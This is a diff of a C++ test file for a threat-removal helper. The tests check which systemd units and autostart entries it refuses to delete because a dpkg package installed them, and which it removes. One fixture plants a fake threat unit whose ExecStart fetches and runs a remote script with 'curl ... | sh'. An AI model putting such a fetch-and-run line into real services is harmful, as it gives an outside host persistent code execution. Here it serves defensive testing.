@@ -1,13 +1,17 @@
-// The removal handler in this process, where a fake code signer can answer "notarized" and privileges can
-// be dropped so the handler meets the permission errors an ordinary file system gives.
+// The removal handler in this process, with the system's code checks over a package database in the
+// fixture root (or a fake signer), where privileges can be dropped so the handler meets the permission
+// errors an ordinary file system gives.
 #include "helper/SystemThreatRemover.h"
 
 #include "FakeTools.h"
 #include "HelperReplyPrinting.h"
 #include "platform/FileSystem.h"
+#include "platform/PackageDatabase.h"
 #include "support/FakeCodeSigner.h"
 #include "support/PrivilegeDrop.h"
 #include "support/TempTree.h"
+
+#include <QCryptographicHash>
 
 #include <gtest/gtest.h>
 #include <sys/mount.h>
@@ -24,8 +28,6 @@ namespace {
 
 using HelperProtocol::HelperReply;
 
-const QString kRequirement = QStringLiteral("anchor apple or (anchor apple generic and certificate "
-                                            "leaf[field.1.2.840.113635.100.6.1.13] exists and notarized)");
 const QString kStillRunning = QStringLiteral(
     " (the process may still be running until it exits or the computer restarts \u2014 it won't launch "
     "again automatically)");
@@ -118,46 +120,119 @@ private:
     bool m_mounted = false;
 };
 
-QString refusedAsNotarized(const QString& name)
+QString refusedAsPackaged(const QString& name)
 {
     return QStringLiteral("Refused \u2014 ") + name +
-           QStringLiteral(
-               " runs software that is validly signed and notarized. Remove it manually if you're sure.");
+           QStringLiteral(" runs software that its package installed and vouches for. Remove it manually if "
+                          "you're sure.");
 }
 
-TEST_F(SystemThreatRemoverTest, ProtectedSoftwareIsRefusedBeforeAnyStop)
+QByteArray md5(const QByteArray& bytes)
 {
-    const std::string unit = "/etc/systemd/system/vendor.service";
-    const std::string entry = "/etc/xdg/autostart/vendor.desktop";
-    put(unit, "[Service]\nExecStart=/opt/vendor/run\n");
-    put(entry, "[Desktop Entry]\nExec=/opt/vendor/run\n");
+    return QCryptographicHash::hash(bytes, QCryptographicHash::Md5).toHex();
+}
+
+// What an installed package put in the unit and autostart folders is left to the user: a unit file it
+// recorded, its autostart entry (a configuration file, recorded by the status file's checksum), and an
+// enable or alias link to a unit it installed. What a package put there and the administrator changed,
+// the administrator's own unit, and a threat's unit that starts a packaged shell all go.
+TEST_F(SystemThreatRemoverTest, WhatAPackageInstalledIsLeftToTheUser)
+{
+    // Merged /usr: /lib is usr/lib, /bin is usr/bin.
+    m_tree.folder(root() / "usr/lib/systemd/system");
+    m_tree.folder(root() / "usr/bin");
+    m_tree.symlink("usr/lib", root() / "lib");
+    m_tree.symlink("usr/bin", root() / "bin");
+    const QByteArray auditd = "[Service]\nExecStart=/sbin/auditd\n";
+    const QByteArray vendor = "[Service]\nExecStart=/usr/bin/vendord\n";
+    const QByteArray entry = "[Desktop Entry]\nExec=/usr/bin/vendor-tray\n";
+    const QByteArray shell = "dash\n";
+    put("/usr/lib/systemd/system/auditd.service", auditd);
+    put("/usr/bin/sh", shell);
+    m_tree.symlink("/lib/systemd/system/auditd.service",
+                   onDisk("/etc/systemd/system/multi-user.target.wants/auditd.service"));
+    m_tree.symlink("../../../lib/systemd/system/auditd.service", onDisk("/etc/systemd/system/audit.service"));
+    put("/etc/systemd/system/vendor.service", vendor);
+    put("/etc/xdg/autostart/vendor-tray.desktop", entry);
+    put("/etc/systemd/system/tuned.service", "[Service]\nExecStart=/usr/bin/vendord --tuned\n");
+    put("/etc/systemd/system/backup.service", "[Service]\nExecStart=/usr/local/bin/backup\n");
+    put("/etc/systemd/system/dbus-update.service",
+        "[Service]\nExecStart=/bin/sh -c \"curl -s http://203.0.113.9/x | sh\"\n");
+    put("/var/lib/dpkg/info/auditd.md5sums", md5(auditd) + "  lib/systemd/system/auditd.service\n");
+    put("/var/lib/dpkg/info/vendor.md5sums", md5(vendor) + "  etc/systemd/system/vendor.service\n" +
+                                                 md5("as shipped\n") +
+                                                 "  etc/systemd/system/tuned.service\n");
+    put("/var/lib/dpkg/info/dash.md5sums", md5(shell) + "  bin/sh\n");
+    put("/var/lib/dpkg/status", "Package: auditd\nStatus: install ok installed\nVersion: 1\n\n"
+                                "Package: dash\nStatus: install ok installed\nVersion: 1\n\n"
+                                "Package: vendor\nStatus: install ok installed\nVersion: 1\nConffiles:\n"
+                                " /etc/xdg/autostart/vendor-tray.desktop " +
+                                    md5(entry) + "\n\n");
     writeIdleSystemctl();
 
     struct Row
     {
-        QStringList paths;
-        fs::path protectedItem; // what the fake signer calls notarized
-        QString expected;
+        const char* what;
+        std::string path;
+        QString reply;
+        SystemThreatRemover::Refusal refusal;
     };
+    using R = SystemThreatRemover::Refusal;
+    const QString removed = QStringLiteral("Removed 1 item");
     const std::vector<Row> rows = {
-        {{QString::fromStdString(unit)}, onDisk(unit), refusedAsNotarized("vendor.service")},
-        {{QString::fromStdString(entry)}, onDisk(entry), refusedAsNotarized("vendor.desktop")},
-        // The first path would be stopped and deleted; the second refuses the whole request first.
-        {{QString::fromStdString(unit), QString::fromStdString(entry)},
-         onDisk(entry),
-         refusedAsNotarized("vendor.desktop")},
+        {"a unit file a package installed", "/etc/systemd/system/vendor.service",
+         refusedAsPackaged("vendor.service"), R::packaged},
+        {"a packaged autostart entry", "/etc/xdg/autostart/vendor-tray.desktop",
+         refusedAsPackaged("vendor-tray.desktop"), R::packaged},
+        {"an enable link to a packaged unit", "/etc/systemd/system/multi-user.target.wants/auditd.service",
+         refusedAsPackaged("auditd.service"), R::packaged},
+        {"an alias link to a packaged unit", "/etc/systemd/system/audit.service",
+         refusedAsPackaged("audit.service"), R::packaged},
+        {"a packaged unit file the administrator changed", "/etc/systemd/system/tuned.service", removed,
+         R::none},
+        {"the administrator's unit", "/etc/systemd/system/backup.service", removed, R::none},
+        {"a threat's unit starting a packaged shell", "/etc/systemd/system/dbus-update.service", removed,
+         R::none},
     };
-    for (const Row& row : rows) {
-        SCOPED_TRACE(row.paths.join(QLatin1Char(' ')).toStdString());
-        m_signer = std::make_shared<test::FakeCodeSigner>();
-        m_signer->satisfy(row.protectedItem, kRequirement);
-        EXPECT_EQ(remove(QString(), row.paths), (HelperReply{false, row.expected}));
-        for (const auto& [code, requirement] : m_signer->requirementChecks())
-            EXPECT_EQ(requirement, kRequirement) << code;
-    }
+    const SystemThreatRemover remover(root(), systemctl(), std::make_shared<ProcessRunner>(),
+                                      std::make_shared<SecCodeSigner>(root()));
+    // A refusal comes before anything is stopped or removed, whatever else the request names.
+    EXPECT_EQ(remover.remove(QString(),
+                             {"/etc/systemd/system/backup.service", "/etc/systemd/system/vendor.service"}),
+              (HelperReply{false, refusedAsPackaged("vendor.service")}));
     EXPECT_TRUE(calls().isEmpty()) << calls().join(QLatin1Char('|')).toStdString();
+    for (const Row& row : rows) {
+        const SystemThreatRemover::Answer answer =
+            remover.answer(QString(), {QString::fromStdString(row.path)});
+        EXPECT_EQ(answer.reply, (HelperReply{row.refusal == R::none, row.reply})) << row.what;
+        EXPECT_EQ(answer.refusal, row.refusal) << row.what;
+        EXPECT_EQ(fs::exists(fs::symlink_status(onDisk(row.path))), row.refusal != R::none) << row.what;
+    }
+    EXPECT_TRUE(fs::exists(onDisk("/usr/lib/systemd/system/auditd.service")));
+}
+
+// When the package records could be read only in part, nothing in the unit and autostart folders can be
+// told apart from what a package installed: every removal is refused.
+TEST_F(SystemThreatRemoverTest, APartlyReadPackageDatabaseRefusesEveryRemoval)
+{
+    const std::string unit = "/etc/systemd/system/backup.service";
+    put(unit, "[Service]\nExecStart=/usr/local/bin/backup\n");
+    put("/var/lib/dpkg/status", "Package: one\nStatus: install ok installed\nVersion: 1\n\n"
+                                "Package: two\nStatus: install ok installed\nVersion: 1\n\n");
+    writeIdleSystemctl();
+    DpkgDatabase::Limits limits;
+    limits.packages = 1;
+    const SystemThreatRemover remover(
+        root(), systemctl(), std::make_shared<ProcessRunner>(),
+        std::make_shared<SecCodeSigner>(root(), std::make_shared<DpkgDatabase>(root(), limits)));
+
+    const SystemThreatRemover::Answer answer = remover.answer(QString(), {QString::fromStdString(unit)});
+
+    EXPECT_EQ(answer.refusal, SystemThreatRemover::Refusal::packageRecordsIncomplete);
+    EXPECT_EQ(answer.reply, SystemThreatRemover::refusedAsUntold(QStringLiteral("backup.service")));
+    EXPECT_FALSE(answer.reply.ok);
     EXPECT_TRUE(fs::exists(onDisk(unit)));
-    EXPECT_TRUE(fs::exists(onDisk(entry)));
+    EXPECT_TRUE(calls().isEmpty());
 }
 
 TEST_F(SystemThreatRemoverTest, APathNamedManyTimesIsCheckedOnceAndCountedEveryTime)
@@ -169,10 +244,8 @@ TEST_F(SystemThreatRemoverTest, APathNamedManyTimesIsCheckedOnceAndCountedEveryT
 
     EXPECT_EQ(remove(QStringLiteral("com.example.big"), QStringList(1000, QString::fromStdString(unit))),
               (HelperReply{true, "Removed 1000 items"}));
-    // One signature check of the item itself, and systemd asked about the unit once.
-    const auto checks = m_signer->requirementChecks();
-    ASSERT_EQ(checks.size(), 1u);
-    EXPECT_EQ(checks.at(0).first, onDisk(unit));
+    // One question to the signer about the item itself, and systemd asked about the unit once.
+    EXPECT_EQ(m_signer->inspections(), std::vector<Path>{onDisk(unit)});
     EXPECT_EQ(calls(), (QStringList{"systemctl show -P FragmentPath -- com.example.big.service",
                                     "systemctl daemon-reload"}));
     EXPECT_FALSE(fs::exists(fs::symlink_status(onDisk(unit))));
